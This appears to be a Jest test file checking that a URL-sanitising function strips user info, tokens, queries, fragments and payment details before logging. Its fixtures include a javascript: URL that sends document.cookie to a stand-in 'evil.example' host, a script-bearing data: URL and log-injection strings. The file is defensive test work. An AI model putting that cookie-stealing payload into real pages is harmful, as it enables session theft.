import { deferredLinkReader } from './deferred_link_reader';
import { urlForLog } from './log_url';

describe('a URL as the log may show it', () => {
  it.each([
    // Web addresses keep where they go: scheme, host, port and path.
    [
      'a shop page',
      'https://www.shop.example/p/7',
      'https://www.shop.example/p/7',
    ],
    ['a port', 'http://127.0.0.1:8802/cart', 'http://127.0.0.1:8802/cart'],
    ['a relative path', '/cart/checkout?step=2', '/cart/checkout'],
    // What a URL carries never does.
    [
      'user info',
      'https://user:S3CRET@www.shop.example/a',
      'https://www.shop.example/a',
    ],
    [
      'an @ in the user info',
      'https://a@b:S3CRET@shop.example/',
      'https://shop.example/',
    ],
    [
      'a query',
      'https://shop.example/reset?token=abc123',
      'https://shop.example/reset',
    ],
    [
      'a fragment',
      'https://shop.example/#access_token=abc',
      'https://shop.example/',
    ],
    [
      'a session id in the path',
      'https://shop.example/cart;jsessionid=ABC123/x;v=1',
      'https://shop.example/cart/x',
    ],
    [
      'backslashes as slashes',
      'https:\\\\u:p@shop.example\\a?q',
      'https://shop.example\\a',
    ],
    // Other apps' links keep only which app they go to.
    [
      'a payment link',
      'upi://pay?pa=shop@bank&am=4999.00&tr=ORDER-42&sign=c2Vj',
      'upi://pay',
    ],
    [
      'a payment link with a path',
      'paytmmp://pay/cash?amount=1',
      'paytmmp://pay',
    ],
    ['a payment link with user info', 'upi://payee:pin@pay', 'upi://pay'],
    ['an intent', 'intent://pay?pa=a@b#Intent;scheme=upi;end', 'intent://pay'],
    ['a phone number', 'tel:+911234567890', 'tel:'],
    ['a mail address', 'mailto:someone@example.com?subject=x', 'mailto:'],
    [
      'a script',
      'javascript:fetch("//evil.example/?c="+document.cookie)',
      'javascript:',
    ],
    ['a data: page', 'data:text/html,<script>alert(1)</script>', 'data:'],
    // Nothing a link holds can start a log line of its own.
    [
      'a newline in the path',
      'https://shop.example/a\nForceversion  1.0.0',
      'https://shop.example/a%0AForceversion  1.0.0',
    ],
    [
      'a terminal escape',
      'https://shop.example/\u001b[2J\u0007',
      'https://shop.example/%1B[2J%07',
    ],
    [
      'a very long host',
      `https://${'a'.repeat(300)}.example/x`,
      `https://${'a'.repeat(253)}…/x`,
    ],
    ['the empty text', '', ''],
  ])('%s', (_name, url, logged) => {
    expect(urlForLog(url)).toBe(logged);
  });

  it('keeps the deferred link’s line free of user info, query and fragment', async () => {
    const lines: string[] = [];
    const reader = deferredLinkReader(
      async () => 'https://user:S3CRET@www.shop.example/p/7?ref=x#y',
      { log: line => lines.push(line) },
    );
    // The app still opens the whole link.
    await expect(reader.read()).resolves.toBe(
      'https://user:S3CRET@www.shop.example/p/7?ref=x#y',
    );
    expect(lines).toEqual(['Deferred FB Link: https://www.shop.example/p/7']);
  });
});
